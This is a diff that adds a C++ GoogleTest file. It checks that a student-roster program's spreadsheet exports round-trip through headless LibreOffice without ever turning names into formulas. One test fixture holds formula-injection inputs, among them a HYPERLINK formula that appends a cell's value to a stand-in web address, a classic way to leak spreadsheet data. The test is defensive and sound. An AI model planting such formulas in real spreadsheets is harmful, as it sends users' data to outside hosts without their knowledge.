@@ -1,0 +1,110 @@
+// The roster through a real spreadsheet program: LibreOffice headless opens
+// what the program writes and saves it as a teacher would, and what it saves
+// comes back byte for byte. No formula is ever smuggled in.
+
+#include <gtest/gtest.h>
+
+#include <cstdlib>
+#include <filesystem>
+#include <string>
+
+#include "e2e/program_run.h"
+
+namespace qingwu::test {
+namespace {
+
+namespace fs = std::filesystem;
+
+bool have(const char* command) {
+  return std::system((std::string("command -v ") + command + " >/dev/null 2>&1").c_str()) == 0;
+}
+
+RunOptions task(std::vector<std::string> args) {
+  RunOptions options;
+  options.password = std::nullopt;
+  options.args = std::move(args);
+  return options;
+}
+
+class Office : public testing::Test {
+ protected:
+  void SetUp() override {
+    if (!have("soffice")) GTEST_SKIP() << "LibreOffice (libreoffice-calc-nogui) is not installed";
+    if (!have("unzip")) GTEST_SKIP() << "unzip is not installed";
+  }
+
+  // LibreOffice converts `file` in the directory to `filter`; the result's path.
+  std::string convert(const std::string& file, const std::string& filter, const std::string& ending) {
+    const std::string out = dir.path() + "/lo";
+    const std::string command = "cd '" + dir.path() + "' && HOME='" + out + "' soffice -env:UserInstallation=file://" +
+                                out + "/profile --headless --convert-to '" + filter + "' --outdir '" +
+                                out + "' '" + file + "' >/dev/null 2>&1";
+    EXPECT_EQ(std::system(command.c_str()), 0) << command;
+    return out + "/" + fs::path(file).stem().string() + "." + ending;
+  }
+
+  // A member of the workbook (a zip file) as text.
+  std::string member(const std::string& workbook, const std::string& name) {
+    const std::string out = dir.path() + "/member.xml";
+    const std::string command = "unzip -p '" + workbook + "' '" + name + "' > '" + out + "'";
+    EXPECT_EQ(std::system(command.c_str()), 0) << command;
+    return readFile(out);
+  }
+
+  void expectImportedBack(const std::string& csv, const std::string& roster) {
+    WorkDir other;
+    fs::copy_file(csv, other.path() + "/back.csv");
+    other.writeRoster("");
+    const RunResult imported = runProgram(other, "", task({"--import", "back.csv", "--replace"}));
+    EXPECT_EQ(imported.status, 0) << imported.err;
+    EXPECT_TRUE(other.roster() == roster) << "byte for byte:\n" << *other.roster();
+  }
+
+  WorkDir dir;
+};
+
+const std::string kRoster =
+    "张三\t12\t男\t3\t20050917\n\n李四\t-7\t女\t2\t123\n\n欧阳明日\t3003\t女\t12\t20041231\n\n";
+
+TEST_F(Office, WorkbookForPrintingComesBackByteForByte) {
+  dir.writeRoster(kRoster);
+  const RunResult exported = runProgram(dir, "", task({"--export", "r.XLSX"}));
+  ASSERT_EQ(exported.status, 0) << exported.err;
+  EXPECT_EQ(exported.err, "已导出3条记录\n");
+  const std::string workbook = dir.path() + "/r.XLSX";
+
+  const std::string sheet = member(workbook, "xl/worksheets/sheet1.xml");
+  EXPECT_NE(sheet.find("<c r=\"A2\" t=\"s\">"), std::string::npos) << "a name is a string cell";
+  EXPECT_NE(sheet.find("<c r=\"B3\"><v>-7</v></c>"), std::string::npos) << "a number cell";
+  EXPECT_NE(sheet.find("<c r=\"E2\" s=\"2\"><v>38612</v></c>"), std::string::npos) << "a date cell";
+  EXPECT_NE(sheet.find("<c r=\"E3\"><v>123</v></c>"), std::string::npos) << "no date: a number";
+  EXPECT_NE(sheet.find("state=\"frozen\""), std::string::npos) << "the header row is frozen";
+  EXPECT_NE(sheet.find("<autoFilter ref=\"A1:E4\"/>"), std::string::npos);
+  EXPECT_NE(sheet.find("paperSize=\"9\""), std::string::npos) << "A4";
+  EXPECT_NE(sheet.find("fitToHeight=\"0\""), std::string::npos) << "one page wide";
+  EXPECT_NE(sheet.find("&amp;P"), std::string::npos) << "page numbers in the footer";
+  EXPECT_EQ(sheet.find("<f>"), std::string::npos) << "no formula";
+  EXPECT_NE(member(workbook, "xl/workbook.xml").find("_xlnm.Print_Titles"), std::string::npos)
+      << "the header row on every page";
+  EXPECT_NE(member(workbook, "xl/styles.xml").find("formatCode=\"yyyy-mm-dd\""), std::string::npos);
+  EXPECT_NE(member(workbook, "xl/workbook.xml").find("name=\"\xE5\x90\x8D\xE5\x86\x8C\""),
+            std::string::npos)
+      << "one sheet 名册";
+
+  expectImportedBack(convert("r.XLSX", "csv:Text - txt - csv (StarCalc):44,34,76,1", "csv"), kRoster);
+}
+
+TEST_F(Office, NamesThatLookLikeFormulasNeverBecomeFormulas) {
+  const std::string roster =
+      "=2+3\t1\t男\t1\t1\n\n+1\t2\t-x\t1\t1\n\n@SUM(A1)\t3\t女\t1\t1\n\n'q\t4\t女\t1\t1\n\n"
+      "=HYPERLINK(\"http://example.invalid/?\"&B3,\"x\")\t5\t女\t1\t1\n\n";
+  dir.writeRoster(roster);
+  ASSERT_EQ(runProgram(dir, "", task({"--export", "r.csv"})).status, 0);
+  const std::string workbook = convert("r.csv", "xlsx", "xlsx");
+  const std::string sheet = member(workbook, "xl/worksheets/sheet1.xml");
+  EXPECT_EQ(sheet.find("<f"), std::string::npos) << "LibreOffice made no formula of it:\n" << sheet;
+  expectImportedBack(dir.path() + "/r.csv", roster);
+}
+
+}  // namespace
+}  // namespace qingwu::test
